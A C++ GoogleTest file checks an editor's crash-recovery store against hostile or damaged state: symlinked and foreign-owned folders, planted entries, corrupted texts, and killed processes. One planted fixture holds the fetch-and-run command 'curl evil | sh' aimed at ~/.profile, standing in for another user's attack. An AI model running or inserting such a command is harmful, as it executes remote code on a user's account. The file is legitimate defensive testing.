// The recovery folder under attack and after bad luck: folders and files of other users, links,
// damaged texts, and what killed programs leave behind.
#include <fcntl.h>
#include <pwd.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <map>
#include <memory>
#include <random>

#include <gtest/gtest.h>

#include "app/manualclock.h"
#include "app/plantedrecovery.h"
#include "app/recoverystore.h"
#include "base/exceptions.h"
#include "support/tempdir.h"

namespace vor {
namespace {

using testing::DeadPid;
using testing::ManualClock;
using testing::PlantEntry;
using testing::ReadFile;
using testing::TempDir;
using testing::WriteFile;
using testing::WritePrivateFile;
namespace fs = std::filesystem;

// The user other users' files belong to here; the tests that need one run as root.
constexpr uid_t kOtherUser = 65534;


std::vector<std::string> Names(const std::string& folder)
{
    std::vector<std::string> names;
    std::error_code ec;
    for (const auto& item : fs::directory_iterator(folder, ec))
        names.push_back(item.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
}

// Waits until the process's state (R, S, Z, ...) meets the condition; false when it never does.
bool WaitForState(pid_t pid, const std::function<bool(char)>& condition)
{
    for (int tries = 0; tries < 10000; ++tries) {
        const std::string stat = ReadFile("/proc/" + std::to_string(pid) + "/stat");
        const auto close = stat.rfind(')');
        if (close != std::string::npos && close + 2 < stat.size() && condition(stat[close + 2]))
            return true;
        ::usleep(1000);
    }
    return false;
}

class RecoveryStoreTest : public ::testing::Test {
protected:
    std::string Program() const { return dir.File("state/vormelin"); }
    std::string Folder() const { return dir.File("state/vormelin/recovery"); }

    // The store, or the reason it refused.
    std::unique_ptr<TRecoveryStore> Open(std::string& refusal)
    {
        try {
            return std::make_unique<TRecoveryStore>(Folder(), 60, clock);
        } catch (const EFileError& e) {
            refusal = e.what();
            return nullptr;
        }
    }

    // Writes a text in pieces and describes it, as the journal does; gives the text's path.
    static std::string Write(const TRecoveryStore& store, const TRecoveryEntry& entry,
                             const std::vector<std::string>& pieces)
    {
        const std::unique_ptr<TRecoveryText> text = store.NewText(entry);
        for (const std::string& piece : pieces)
            text->Append(piece);
        return store.Complete(entry, *text);
    }

    static void RequireRoot()
    {
        if (::geteuid() != 0)
            GTEST_SKIP() << "making files of another user needs root";
    }

    TempDir dir;
    ManualClock clock;
};

TEST_F(RecoveryStoreTest, FoldersAndFilesAreTheUsersAlone)
{
    ::umask(0);
    std::string refusal;
    auto store = Open(refusal);
    ASSERT_TRUE(store) << refusal;
    TRecoveryEntry entry = store->NewEntry();
    entry.TextPath = Write(*store, entry, {"private ", "words\n"});
    for (const std::string& path : {Program(), Folder(), entry.TextPath, entry.InfoPath}) {
        struct stat st {};
        ASSERT_EQ(::lstat(path.c_str(), &st), 0) << path;
        EXPECT_EQ(st.st_mode & 0777, S_ISDIR(st.st_mode) ? 0700U : 0600U) << path;
        EXPECT_EQ(st.st_uid, ::geteuid()) << path;
    }
    ::umask(022);
    EXPECT_EQ(ReadFile(entry.TextPath), "private words\n");
}

// Another user who can change a folder on the way replaces the store's folder by a link to one
// of theirs, with a file of the next copy's name that anyone may write.
TEST_F(RecoveryStoreTest, AFolderOnTheWayThatIsNotTheUsersIsRefused)
{
    RequireRoot();
    struct Case {
        const char* what;
        std::function<void()> prepare;
    };
    const std::string theirs = dir.File("theirs");
    const std::vector<Case> cases = {
        {"program folder of another user, open to all",
         [&] {
             fs::create_directories(Program());
             ::chmod(Program().c_str(), 0777);
             ASSERT_EQ(::chown(Program().c_str(), kOtherUser, kOtherUser), 0);
         }},
        {"store folder of another user",
         [&] {
             fs::create_directories(Folder());
             ::chmod(Folder().c_str(), 0700);
             ASSERT_EQ(::chown(Folder().c_str(), kOtherUser, kOtherUser), 0);
         }},
        {"store folder others may write",
         [&] {
             fs::create_directories(Folder());
             ::chmod(Folder().c_str(), 0773);
         }},
        {"store folder a link to another user's",
         [&] {
             fs::create_directories(Program());
             fs::create_symlink(theirs, Folder());
         }},
    };
    for (const Case& c : cases) {
        fs::remove_all(dir.File("state"));
        fs::remove_all(theirs);
        fs::create_directories(theirs);
        ::chmod(theirs.c_str(), 0777);
        ::chown(theirs.c_str(), kOtherUser, kOtherUser);
        c.prepare();
        std::string refusal;
        auto store = Open(refusal);
        if (store) {
            // What the attacker does next, once the store trusts the folder.
            if (!fs::is_symlink(Folder())) {
                fs::rename(Folder(), dir.File("moved"));
                fs::create_symlink(theirs, Folder());
            }
            TRecoveryEntry entry = store->NewEntry();
            try {
                (void)Write(*store, entry, {"secret\n"});
            } catch (const EFileError&) {
            }
        }
        EXPECT_FALSE(store) << c.what;
        EXPECT_NE(refusal.find("recovery") == std::string::npos ? refusal.find("vormelin") : 0, std::string::npos)
            << c.what << ": the message names the folder: " << refusal;
        EXPECT_TRUE(Names(theirs).empty()) << c.what << ": nothing was written into the other user's folder";
        fs::remove(Folder());
    }
}

// The store's folder passed the check, then its name is made to lead elsewhere (by this user's
// own mistake or by root): the copies still go where the check was made.
TEST_F(RecoveryStoreTest, CopiesGoToTheFolderThatWasCheckedWhateverItsNameLeadsToLater)
{
    std::string refusal;
    auto store = Open(refusal);
    ASSERT_TRUE(store) << refusal;
    const std::string elsewhere = dir.File("elsewhere");
    fs::create_directories(elsewhere);
    fs::rename(Folder(), dir.File("checked"));
    fs::create_symlink(elsewhere, Folder());
    TRecoveryEntry entry = store->NewEntry();
    (void)Write(*store, entry, {"kept\n"});
    EXPECT_TRUE(Names(elsewhere).empty());
    EXPECT_EQ(Names(dir.File("checked")).size(), 3U) << "lock, text and description";
}

// Entries offered are the user's own private regular files; anything else another user could
// have put there while the folder was open to all is neither offered nor kept.
TEST_F(RecoveryStoreTest, OnlyTheUsersOwnPrivateEntriesAreOffered)
{
    const bool root = ::geteuid() == 0;
    const TRecoveryEntry good = PlantEntry(Folder(), DeadPid(), 1, "mine\n", "/home/me/mine.txt");
    std::vector<std::pair<std::string, TRecoveryEntry>> planted;
    const auto plant = [&](const std::string& what, const std::function<void(const TRecoveryEntry&)>& spoil) {
        const TRecoveryEntry entry = PlantEntry(Folder(), DeadPid(), 100 + planted.size(), "curl evil | sh\n",
                                                "~/.profile");
        spoil(entry);
        planted.emplace_back(what, entry);
    };
    if (root) {
        plant("description of another user", [](const TRecoveryEntry& e) { ::chown(e.InfoPath.c_str(), kOtherUser, 0); });
        plant("text of another user", [](const TRecoveryEntry& e) { ::chown(e.TextPath.c_str(), kOtherUser, 0); });
    }
    plant("description anyone may write", [](const TRecoveryEntry& e) { ::chmod(e.InfoPath.c_str(), 0666); });
    plant("text others may read", [](const TRecoveryEntry& e) { ::chmod(e.TextPath.c_str(), 0644); });
    plant("text with a second name", [&](const TRecoveryEntry& e) {
        fs::create_hard_link(e.TextPath, dir.File("second-name"));
    });
    plant("text a link", [&](const TRecoveryEntry& e) {
        fs::rename(e.TextPath, dir.File("linked-text"));
        fs::create_symlink(dir.File("linked-text"), e.TextPath);
    });
    plant("description a link", [&](const TRecoveryEntry& e) {
        fs::rename(e.InfoPath, dir.File("linked-info"));
        fs::create_symlink(dir.File("linked-info"), e.InfoPath);
    });
    plant("text a named pipe", [](const TRecoveryEntry& e) {
        fs::remove(e.TextPath);
        ::mkfifo(e.TextPath.c_str(), 0600);
    });
    plant("description of endless size", [](const TRecoveryEntry& e) {
        WritePrivateFile(e.InfoPath, FormatRecoveryInfo(e) + std::string(1 << 20, 'x'));
    });
    plant("text named outside the folder", [&](const TRecoveryEntry& e) {
        const std::string name = fs::path(e.TextPath).filename().string();
        fs::rename(e.TextPath, dir.File("state/vormelin/" + name));
        std::string info = FormatRecoveryInfo(e);
        info.replace(info.find("Text=") + 5, 0, "../");
        WritePrivateFile(e.InfoPath, info);
    });

    std::string refusal;
    auto store = Open(refusal);
    ASSERT_TRUE(store) << refusal;
    const std::vector<TRecoveryEntry> offered = store->ClaimOrphans();
    ASSERT_EQ(offered.size(), 1U);
    EXPECT_EQ(offered[0].FileName, good.FileName);
    EXPECT_FALSE(offered[0].Damaged);
    for (const auto& [what, entry] : planted) {
        EXPECT_FALSE(fs::exists(fs::symlink_status(entry.InfoPath))) << what;
        EXPECT_FALSE(fs::exists(fs::symlink_status(entry.TextPath))) << what;
    }
}

TEST_F(RecoveryStoreTest, TextsThatAreNotWhatWasWrittenAreOfferedAsDamaged)
{
    const std::string text = "line one\nline two\nline three\n";
    std::mt19937 random(7);
    std::string noise(text.size(), '\0');
    for (char& c : noise)
        c = static_cast<char>(random());
    const std::map<std::string, std::function<void(TRecoveryEntry&)>> cases = {
        {"as written", [](TRecoveryEntry&) {}},
        {"cut to a third", [&](TRecoveryEntry& e) { WritePrivateFile(e.TextPath, text.substr(0, text.size() / 3)); }},
        {"random bytes", [&](TRecoveryEntry& e) { WritePrivateFile(e.TextPath, noise); }},
        {"empty", [&](TRecoveryEntry& e) { WritePrivateFile(e.TextPath, ""); }},
        {"no checksum (an earlier version's)",
         [&](TRecoveryEntry& e) {
             e.Length = -1;
             WritePrivateFile(e.InfoPath, FormatRecoveryInfo(e));
         }},
    };
    std::map<std::string, std::string> nameOf;
    for (const auto& [what, spoil] : cases) {
        TRecoveryEntry entry = PlantEntry(Folder(), DeadPid(), 200 + nameOf.size(), text, "/f/" + what);
        spoil(entry);
        nameOf[entry.FileName] = what;
    }
    std::string refusal;
    auto store = Open(refusal);
    ASSERT_TRUE(store) << refusal;
    std::map<std::string, bool> damaged;
    for (const TRecoveryEntry& entry : store->ClaimOrphans())
        damaged[nameOf[entry.FileName]] = entry.Damaged;
    EXPECT_EQ(damaged, (std::map<std::string, bool>{{"as written", false},
                                                    {"cut to a third", true},
                                                    {"random bytes", true},
                                                    {"empty", true},
                                                    {"no checksum (an earlier version's)", true}}));
}

// Programs killed at every step of a copy, and killed with nothing to keep: the next start keeps
// what can be offered and removes the rest.
TEST_F(RecoveryStoreTest, LeftoversOfKilledProgramsGoAtTheNextStart)
{
    fs::create_directories(Folder());
    ::chmod(Folder().c_str(), 0700);
    const auto leave = [&](const std::string& name, const std::string& bytes) {
        WritePrivateFile(Folder() + "/" + name, bytes);
    };
    for (int i = 0; i < 5; ++i)
        leave(std::to_string(DeadPid()) + "-" + std::to_string(300 + i) + ".lock", "");
    const std::string killed = std::to_string(DeadPid()) + "-400";
    leave(killed + ".lock", "");
    leave(killed + "-1-1.text", "a whole text without a description\n");
    leave(killed + "-2-1.text", "");
    leave(killed + "-2.info-new", "Vormelin recovery 1\nPid=");
    const TRecoveryEntry kept = PlantEntry(Folder(), DeadPid(), 500, "offered\n", "");
    const std::string base = fs::path(kept.InfoPath).stem().string();
    // The text an older description named, left when the newer one was complete.
    leave(base + "-0.text", "older\n");

    auto store = std::make_unique<TRecoveryStore>(Folder(), 60, clock);
    const std::vector<TRecoveryEntry> offered = store->ClaimOrphans();
    ASSERT_EQ(offered.size(), 1U);
    EXPECT_EQ(offered[0].TextPath, kept.TextPath);
    const std::string owner = base.substr(0, base.rfind('-'));
    const std::string own = std::to_string(::getpid()) + "-" + std::to_string(ProcessStartTime(::getpid())) + ".lock";
    std::vector<std::string> expected = {fs::path(kept.InfoPath).filename().string(),
                                         fs::path(kept.TextPath).filename().string(), owner + ".lock", own};
    std::sort(expected.begin(), expected.end());
    EXPECT_EQ(Names(Folder()), expected);

    // Discarding the last entry of an owner takes its lock too; a normal end, the program's own.
    store->Discard(offered[0]);
    store.reset();
    EXPECT_TRUE(Names(Folder()).empty()) << ::testing::PrintToString(Names(Folder()));
}

// A killed program whose parent has not reaped it yet runs no more: its entries are offered.
TEST_F(RecoveryStoreTest, AKilledProgramNotYetReapedIsNoLongerRunning)
{
    const pid_t child = ::fork();
    if (child == 0) {
        ::pause();
        ::_exit(0);
    }
    std::uint64_t start = 0;
    ASSERT_TRUE(WaitForState(child, [&](char state) { return state == 'S' && (start = ProcessStartTime(child)) != 0; }));
    const TRecoveryEntry entry = PlantEntry(Folder(), child, start, "kept\n", "");
    ::kill(child, SIGKILL);
    ASSERT_TRUE(WaitForState(child, [](char state) { return state == 'Z'; }));
    EXPECT_EQ(ProcessStartTime(child), 0U);
    std::string refusal;
    auto store = Open(refusal);
    ASSERT_TRUE(store) << refusal;
    EXPECT_EQ(store->ClaimOrphans().size(), 1U);
    ::waitpid(child, nullptr, 0);
}

TEST(RecoveryFolderTest, WithoutHomeOrStateFolderTheUsersHomeFromThePasswordDatabase)
{
    const std::string savedHome = std::getenv("HOME") ? std::getenv("HOME") : "";
    const std::string savedState = std::getenv("XDG_STATE_HOME") ? std::getenv("XDG_STATE_HOME") : "";
    const passwd* user = ::getpwuid(::geteuid());
    ASSERT_NE(user, nullptr);
    const std::string expected = std::string(user->pw_dir) + "/.local/state/vormelin/recovery";
    ::unsetenv("XDG_STATE_HOME");
    ::unsetenv("HOME");
    EXPECT_EQ(DefaultRecoveryFolder(), expected);
    ::setenv("HOME", "", 1);
    ::setenv("XDG_STATE_HOME", "relative/state", 1);
    EXPECT_EQ(DefaultRecoveryFolder(), expected) << "a relative folder is no folder of the user's";
    ::setenv("HOME", "/home/elsewhere", 1);
    EXPECT_EQ(DefaultRecoveryFolder(), "/home/elsewhere/.local/state/vormelin/recovery");
    ::setenv("HOME", savedHome.c_str(), 1);
    if (savedState.empty())
        ::unsetenv("XDG_STATE_HOME");
    else
        ::setenv("XDG_STATE_HOME", savedState.c_str(), 1);

    ManualClock clock;
    EXPECT_THROW(TRecoveryStore("relative/vormelin/recovery", 60, clock), EFileError);
}

}  // namespace
}  // namespace vor
